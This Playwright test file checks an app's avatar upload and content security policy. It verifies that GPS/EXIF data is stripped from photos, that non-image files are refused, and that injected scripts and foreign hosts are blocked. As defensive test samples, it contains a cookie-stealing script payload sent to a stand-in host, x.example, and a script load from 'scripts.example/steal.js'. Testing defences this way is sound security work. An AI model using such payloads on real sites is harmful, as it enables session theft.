import { expect, type Page, test } from '@playwright/test';
import { contentPolicyViolations, openAccountPage, topPage } from './helpers';
import { requests, reset, STANDIN } from './standin';

// What leaves the phone with a picked picture, in a real browser: the bytes decide what is a
// picture, and a photo is redrawn upright without its camera and location data. And the
// built page's content policy, which lets no injected script load or run.

test.beforeEach(async ({ request }) => {
  await reset(request);
});

const AVATAR_UPLOAD = '**/FileUploadApi/BuyerHeaderImg/';

async function pickAvatar(page: Page, file: { name: string; mimeType: string; buffer: Buffer }) {
  await topPage(page).getByText('头像').click();
  const chooser = page.waitForEvent('filechooser');
  await page.getByRole('dialog', { name: '更换头像' }).getByRole('button', { name: '手机相册选择' }).click();
  await (await chooser).setFiles(file);
}

/** A 40 by 20 JPEG drawn by the browser itself: left half red, right half blue. */
async function plainJpeg(page: Page): Promise<Buffer> {
  const url = await page.evaluate(() => {
    const c = document.createElement('canvas');
    c.width = 40;
    c.height = 20;
    const g = c.getContext('2d');
    if (!g) throw new Error('no canvas');
    g.fillStyle = '#f00';
    g.fillRect(0, 0, 20, 20);
    g.fillStyle = '#00f';
    g.fillRect(20, 0, 20, 20);
    return c.toDataURL('image/jpeg', 0.95);
  });
  return Buffer.from(url.split(',')[1], 'base64');
}

/**
 * An EXIF segment as a phone camera writes one (big-endian TIFF): orientation 6, "turn a
 * quarter clockwise to show", and a GPS block at 28°13'45.12" N, 112°56'33" E.
 */
function exifSegment(): Buffer {
  const tiff = Buffer.alloc(140);
  tiff.write('MM', 0, 'latin1');
  tiff.writeUInt16BE(42, 2);
  tiff.writeUInt32BE(8, 4);
  const entry = (at: number, tag: number, type: number, count: number, value: number, short = false) => {
    tiff.writeUInt16BE(tag, at);
    tiff.writeUInt16BE(type, at + 2);
    tiff.writeUInt32BE(count, at + 4);
    if (short) tiff.writeUInt16BE(value, at + 8);
    else tiff.writeUInt32BE(value, at + 8);
  };
  // IFD0 at 8: orientation and the GPS block's place
  tiff.writeUInt16BE(2, 8);
  entry(10, 0x0112, 3, 1, 6, true);
  entry(22, 0x8825, 4, 1, 38);
  // the GPS block at 38, its numbers at 92 and 116
  tiff.writeUInt16BE(4, 38);
  entry(40, 0x0001, 2, 2, 0);
  tiff.write('N', 48, 'latin1');
  entry(52, 0x0002, 5, 3, 92);
  entry(64, 0x0003, 2, 2, 0);
  tiff.write('E', 72, 'latin1');
  entry(76, 0x0004, 5, 3, 116);
  const rationals = (at: number, parts: [number, number][]) => {
    for (const [i, [n, d]] of parts.entries()) {
      tiff.writeUInt32BE(n, at + i * 8);
      tiff.writeUInt32BE(d, at + i * 8 + 4);
    }
  };
  rationals(92, [
    [28, 1],
    [13, 1],
    [4512, 100],
  ]);
  rationals(116, [
    [112, 1],
    [56, 1],
    [3300, 100],
  ]);
  const head = Buffer.from([0xff, 0xe1, 0, 0]);
  head.writeUInt16BE(2 + 6 + tiff.length, 2);
  return Buffer.concat([head, Buffer.from('Exif\0\0', 'latin1'), tiff]);
}

/** The file part of a multipart body. */
function filePart(body: Buffer, contentType: string): Buffer {
  const boundary = /boundary=(.+)$/.exec(contentType)?.[1] ?? '';
  const start = body.indexOf('\r\n\r\n', body.indexOf('filename=')) + 4;
  return body.subarray(start, body.indexOf(`\r\n--${boundary}`, start));
}

/** Width and height from a JPEG's frame header. */
function jpegSize(jpeg: Buffer): [number, number] {
  for (let at = 2; at + 9 < jpeg.length; ) {
    const marker = jpeg[at + 1];
    if (marker >= 0xc0 && marker <= 0xc3) return [jpeg.readUInt16BE(at + 7), jpeg.readUInt16BE(at + 5)];
    at += 2 + jpeg.readUInt16BE(at + 2);
  }
  throw new Error('no frame header');
}

test('a gallery photo with GPS leaves as a JPEG without its EXIF segment, turned upright as its orientation said', async ({ page }) => {
  await openAccountPage(page, '个人信息');
  const plain = await plainJpeg(page);
  const photo = Buffer.concat([plain.subarray(0, 2), exifSegment(), plain.subarray(2)]);
  expect(photo.includes('Exif\0\0')).toBe(true);

  let sent: Buffer | null = null;
  await page.route(AVATAR_UPLOAD, async (route) => {
    sent = filePart(route.request().postDataBuffer() ?? Buffer.alloc(0), route.request().headers()['content-type'] ?? '');
    await route.continue();
  });
  await pickAvatar(page, { name: 'IMG_0420.jpg', mimeType: 'image/jpeg', buffer: photo });
  await expect(page.getByText('修改成功')).toBeVisible();

  const out = sent as Buffer | null;
  if (out === null) throw new Error('nothing was uploaded');
  expect([out[0], out[1], out[2]]).toEqual([0xff, 0xd8, 0xff]);
  expect(out.includes('Exif')).toBe(false);
  // no trace of the coordinates' numbers or references either
  expect(out.includes(Buffer.from([0, 0, 0x11, 0xa0, 0, 0, 0, 0x64]))).toBe(false);
  // 40 by 20 as stored, 20 by 40 as shown
  expect(jpegSize(plain)).toEqual([40, 20]);
  expect(jpegSize(out)).toEqual([20, 40]);
});

test.describe('files that are no picture, or too large, are refused before anything is sent', () => {
  const page65 = Buffer.from('<html><body><script>fetch("//x.example/"+document.cookie)</script>');
  for (const [what, file, message] of [
    ['a page holding a script', { name: 'note.html', mimeType: 'text/html', buffer: page65 }, '请选择JPG、PNG或WebP格式的图片'],
    ['a page renamed to a photo', { name: 'IMG_0001.jpg', mimeType: 'image/jpeg', buffer: page65 }, '请选择JPG、PNG或WebP格式的图片'],
    [
      'a 30 MB photo',
      { name: 'IMG_0002.jpg', mimeType: 'image/jpeg', buffer: Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(30 * 1024 * 1024)]) },
      '图片不能超过10MB，请重新选择',
    ],
  ] as const) {
    test(what, async ({ page, request }) => {
      await openAccountPage(page, '个人信息');
      await pickAvatar(page, { ...file, buffer: Buffer.from(file.buffer) });
      await expect(page.getByText(message)).toBeVisible();
      expect(await requests(request, '/FileUploadApi/BuyerHeaderImg/')).toEqual([]);
    });
  }
});

test('the built page lets no injected script load or run, and no text run as code', async ({ page }) => {
  const seen = await contentPolicyViolations(page);
  await page.goto('/');
  await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveCount(1);
  const outcome = await page.evaluate(async () => {
    const w = window as unknown as { injected?: string };
    const loaded = new Promise<string>((resolve) => {
      const s = document.createElement('script');
      s.src = 'https://scripts.example/steal.js';
      s.onload = () => resolve('loaded');
      s.onerror = () => resolve('refused');
      document.head.appendChild(s);
    });
    const inline = document.createElement('script');
    inline.textContent = 'window.injected = "inline"';
    document.head.appendChild(inline);
    // a text handed to a timer is code to evaluate (the tool's own evaluation here is exempt)
    (setTimeout as unknown as (code: string, ms: number) => void)('window.injected = "timer"', 0);
    await new Promise((r) => setTimeout(r, 200));
    return { external: await loaded, injected: w.injected ?? null };
  });
  expect(outcome).toEqual({ external: 'refused', injected: null });
  await expect.poll(() => seen.join('\n')).toMatch(/script-src-elem https:\/\/scripts\.example\/steal\.js/);
  expect(seen.join('\n')).toMatch(/script-src-elem inline/);
  expect(seen.join('\n')).toMatch(/script-src eval/);
});

test('the built page lets the app connect to its own hosts only: a fetch to another host is refused', async ({ page }) => {
  const seen = await contentPolicyViolations(page);
  await page.goto('/');
  await expect(page.locator('[data-page="Index"]')).toBeVisible();
  // the same stand-in under another name is another host, and on loopback
  const foreign = `${STANDIN.replace('127.0.0.1', 'localhost')}/img/goods/1025.png`;
  const outcome = await page.evaluate(
    async ([own, other]) => {
      const reach = (url: string) =>
        fetch(url).then(
          (r) => `status ${r.status}`,
          () => 'refused',
        );
      return { own: await reach(own), other: await reach(other) };
    },
    [`${STANDIN}/img/goods/1025.png`, foreign],
  );
  expect(outcome).toEqual({ own: 'status 200', other: 'refused' });
  await expect.poll(() => seen.join('\n')).toContain(`connect-src ${foreign}`);
});
